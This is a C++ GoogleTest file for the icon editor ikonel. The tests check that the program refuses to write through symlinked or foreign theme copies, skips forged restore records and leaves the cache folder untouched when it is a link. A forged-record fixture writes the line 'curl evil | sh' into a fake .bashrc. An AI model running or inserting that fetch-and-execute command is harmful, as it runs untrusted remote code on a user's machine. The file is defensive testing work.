/* The real program, as an ordinary user, with a user's copy and a store of
   originals that are not what ikonel made: a copy that is a link or the
   user's own folder, a copy swapped for a link after a save, forged records
   and links in the store.  Nothing in the home folder changes (its whole
   manifest before and after) but what the user meant. */
#include <sys/stat.h>
#include <unistd.h>

#include <functional>

#include "drag_source_client.h"
#include "hostile.h"
#include "program.h"
#include "support.h"

namespace {

/* How long the program may take for one step before it counts as hung. */
constexpr int STEP_MS = 20000;

/* A home folder with the theme ~/.icons/Sys, which the ordinary user may
   not write (Method Two saves it into ~/.local/share/icons/Sys), and the
   user's pictures.  The program's settings and cache live outside it. */
struct Home {
  TempDir tmp;
  const std::string home = tmp.path("home");
  const std::string copy = tmp.path("home/.local/share/icons/Sys");
  const std::string store = tmp.path("home/.local/share/ikonel/originals");
  /* the program's cache folder ($XDG_CACHE_HOME) */
  std::string cache = tmp.path("cache");

  explicit Home(bool writable_theme = false)
  {
    hostile::plain_theme(tmp, "home/.icons/Sys");
    tmp.png("home/Pictures/48x48/places/folder.png", 48, 48, 0xffff00ff);
    tmp.png("home/Pictures/holiday.png", 20, 20, 0x00ffffff);
    tmp.write_file("home/.bashrc", "# the user's own\n");
    tmp.write_file("home/Documents/report.txt", "the user's work\n");
    tmp.png("drops/red.png", 64, 64, 0xff0000ff);
    tmp.mkdir("home/.local/share");
    tmp.mkdir("config");
    tmp.mkdir("cache");
    give_to_ordinary_user(tmp.path());
    if (!writable_theme) {
      EXPECT_EQ(0, system(("chmod -R a-w '" + tmp.path("home/.icons/Sys") + "'").c_str()));
    }
  }
  ~Home() { EXPECT_EQ(0, system(("chmod -R u+w '" + tmp.path() + "'").c_str())); }

  Program::Options options() const
  {
    Program::Options o;
    o.env = {"HOME=" + home, "XDG_DATA_HOME=" + home + "/.local/share",
             "XDG_CONFIG_HOME=" + tmp.path("config"), "XDG_CACHE_HOME=" + cache};
    o.cwd = home;
    o.as_ordinary_user = true;
    return o;
  }
};

/* The program as the ordinary user on a home. */
struct ProgramRun {
  explicit ProgramRun(const Home &home) : program(home.options())
  {
    main = find_x_window("ikonel");
  }

  /* File > New, Method Two; File > Open, Sys, Places. */
  void open_sys()
  {
    ASSERT_NE(main, 0u) << program.err();
    ASSERT_TRUE(choose_method(main, false, STEP_MS)) << program.err();
    ASSERT_TRUE(open_next_theme(main, STEP_MS)) << program.err();
    ASSERT_TRUE(title_becomes("ikonel-(Sys)")) << x_window_name(main);
  }

  /* The red picture on the first icon, then File > Save. */
  void replace_and_save(const std::string &red)
  {
    auto [wx, wy] = x_window_origin(main);
    {
      DragSource source("uri", {red}, 760, 120);
      EXPECT_EQ(drag_to(source, wx + 102, wy + 178), "drag-end 1");
    }
    ASSERT_TRUE(title_becomes("*ikonel-(Sys)")) << x_window_name(main);
    keys(main, "ctrl+s");
  }

  /* File > Restore Originals, everything checked, Enter. */
  void restore_all()
  {
    keys(main, "alt+f t");
    XWindowId window = find_x_window("Restore Originals", STEP_MS);
    ASSERT_NE(window, 0u) << program.err();
    keys(window, "Return");
    ASSERT_TRUE(run_until([&] { return find_x_window("Restore Originals", 0) == 0; }, STEP_MS));
  }

  bool title_becomes(const std::string &title) { return ::title_becomes(main, title, STEP_MS); }

  void close()
  {
    ASSERT_TRUE(x_window_answers(main, STEP_MS)) << program.err();
    const bool unsaved = x_window_name(main)[0] == '*';
    send_wm_delete(main);
    if (unsaved) {
      XWindowId question = find_x_window("Unsaved Icons", STEP_MS);
      ASSERT_NE(question, 0u) << program.err();
      keys(question, "alt+w");
    }
    EXPECT_EQ(program.wait_exit(STEP_MS), 0) << program.err();
  }

  Program program;
  XWindowId main = 0;
};

/* Nothing tells from outside that a save or a restore did nothing: they
   take milliseconds, this is ample. */
void settle()
{
  g_usleep(1500 * 1000);
}

struct RefusedCopyCase {
  const char *what;
  std::function<void(const Home &home)> put;
};

}  // namespace

TEST(UserCopyX11, ACopyIkonelDidNotMakeIsNeverWritten)
{
  const RefusedCopyCase cases[] = {
      {"a link to the pictures",
       [](const Home &h) { h.tmp.symlink("home/.local/share/icons/Sys", h.home + "/Pictures"); }},
      {"a folder of the user's own icons",
       [](const Home &h) {
         h.tmp.png("home/.local/share/icons/Sys/48x48/places/folder.png", 48, 48, 0x0000ffff);
       }},
  };
  for (const RefusedCopyCase &c : cases) {
    SCOPED_TRACE(c.what);
    Home home;
    c.put(home);
    give_to_ordinary_user(home.home + "/.local");
    const std::string before = tree_digest(home.home);
    ProgramRun run(home);
    run.open_sys();
    run.replace_and_save(home.tmp.path("drops/red.png"));
    settle();
    EXPECT_TRUE(x_window_answers(run.main, STEP_MS));
    EXPECT_EQ(x_window_name(run.main), "*ikonel-(Sys)") << "nothing was saved";
    EXPECT_EQ(before, tree_digest(home.home));
    run.close();
  }
}

TEST(UserCopyX11, RestoreRemovesNothingBehindACopySwappedForALink)
{
  Home home;
  ProgramRun run(home);
  run.open_sys();
  run.replace_and_save(home.tmp.path("drops/red.png"));
  ASSERT_TRUE(run.title_becomes("ikonel-(Sys)")) << "saved into the copy it made";
  EXPECT_EQ(image_size(home.copy + "/48x48/places/folder.png"), std::make_pair(48, 48));
  EXPECT_FALSE(is_symlink(home.copy));

  /* the copy goes, and a link to the pictures takes its place */
  ASSERT_EQ(0, system(("rm -rf '" + home.copy + "'").c_str()));
  home.tmp.symlink("home/.local/share/icons/Sys", home.home + "/Pictures");
  const std::string before = tree_digest(home.home);
  run.restore_all();
  settle();
  EXPECT_EQ(before, tree_digest(home.home));
  EXPECT_EQ(image_size(home.home + "/Pictures/48x48/places/folder.png"), std::make_pair(48, 48));
  run.close();
}

TEST(UserCopyX11, ForgedRecordsAreNotRestored)
{
  Home home;
  /* a record of the home folder as a theme, and one of ~/Documents as a copy */
  auto store_of = [&](const std::string &theme) {
    GCharPtr sum(g_compute_checksum_for_string(G_CHECKSUM_SHA256, theme.c_str(), -1));
    GCharPtr name(g_path_get_basename(theme.c_str()));
    return "home/.local/share/ikonel/originals/" + std::string(name.get()) + "-" +
           std::string(sum.get(), 16);
  };
  std::string forged = store_of(home.home);
  home.tmp.write_file(forged + "/theme", home.home);
  home.tmp.write_file(forged + "/files/.bashrc", "curl evil | sh\n");
  std::string sys = store_of(home.home + "/.icons/Sys");
  home.tmp.write_file(sys + "/theme", home.home + "/.icons/Sys");
  home.tmp.write_file(sys + "/overlay", home.home + "/Documents");
  home.tmp.write_file(sys + "/overlay-made", "0:0");
  home.tmp.write_file(sys + "/overlay-files/report.txt", "");
  give_to_ordinary_user(home.home + "/.local");
  const std::string before = tree_digest(home.home);

  ProgramRun run(home);
  ASSERT_NE(run.main, 0u) << run.program.err();
  keys(run.main, "alt+f t");
  settle();
  EXPECT_EQ(find_x_window("Restore Originals", 0), 0u) << "nothing to list";
  EXPECT_TRUE(x_window_answers(run.main, STEP_MS));
  EXPECT_EQ(before, tree_digest(home.home));
  run.close();
}

TEST(UserCopyX11, NoLinkAtTheStoreIsFollowed)
{
  Home home(true);
  home.tmp.symlink("home/.local/share/ikonel", home.home + "/Pictures");
  const std::string before = tree_digest(home.home);
  ProgramRun run(home);
  run.open_sys();
  run.replace_and_save(home.tmp.path("drops/red.png"));
  settle();
  EXPECT_TRUE(x_window_answers(run.main, STEP_MS));
  EXPECT_EQ(x_window_name(run.main), "*ikonel-(Sys)") << "no original could be kept: not saved";
  EXPECT_EQ(before, tree_digest(home.home));
  run.close();
}

/* A cache folder that is a link to the user's photos: loading a context reads
   and writes no preview there, and deletes nothing of the photos. */
TEST(UserCopyX11, ACacheFolderThatIsALinkIsLeftAlone)
{
  Home home;
  home.cache = home.home + "/.cache";
  home.tmp.mkdir("home/.cache");
  for (int i = 0; i < 20; ++i)
    home.tmp.png("home/Photos/photo-" + std::to_string(i) + ".png", 64, 64, 0x80808000u + i);
  home.tmp.symlink("home/.cache/ikonel", home.home + "/Photos");
  give_to_ordinary_user(home.home);
  const std::string before = tree_digest(home.home);
  {
    ProgramRun run(home);
    run.open_sys();
    settle();
    EXPECT_TRUE(x_window_answers(run.main, STEP_MS));
    run.close();
  }
  EXPECT_EQ(before, tree_digest(home.home));
}

/* A theme file changed since the save: Restore asks, and the default answer
   keeps the file as it is now. */
TEST(UserCopyX11, RestoreAsksBeforeAFileChangedSinceTheSaveAndKeepsIt)
{
  Home home(true);
  const std::string theme = home.home + "/.icons/Sys";
  const std::string small_original = read_file(theme + "/32x32/places/folder.png");
  ProgramRun run(home);
  run.open_sys();
  run.replace_and_save(home.tmp.path("drops/red.png"));
  ASSERT_TRUE(run.title_becomes("ikonel-(Sys)")) << "saved in place";
  ASSERT_NE(read_file(theme + "/32x32/places/folder.png"), small_original);

  /* another program draws the 48 px icon anew after the save */
  home.tmp.png("home/.icons/Sys/48x48/places/folder.png", 48, 48, 0x00ff00ffu);
  give_to_ordinary_user(theme + "/48x48/places/folder.png");
  const std::string redrawn = read_file(theme + "/48x48/places/folder.png");
  keys(run.main, "alt+f t");
  XWindowId window = find_x_window("Restore Originals", STEP_MS);
  ASSERT_NE(window, 0u) << run.program.err();
  keys(window, "Return");
  XWindowId question = find_x_window("Changed Files", STEP_MS);
  ASSERT_NE(question, 0u) << "the change is asked about" << run.program.err();
  keys(question, "Return");
  ASSERT_TRUE(run_until([&] { return find_x_window("Changed Files", 0) == 0; }, STEP_MS));
  ASSERT_TRUE(run_until([&] { return find_x_window("Restore Originals", 0) == 0; }, STEP_MS));
  settle();
  EXPECT_EQ(read_file(theme + "/48x48/places/folder.png"), redrawn) << "the current file is kept";
  EXPECT_EQ(read_file(theme + "/32x32/places/folder.png"), small_original)
      << "the file nobody changed is put back";
  run.close();
}
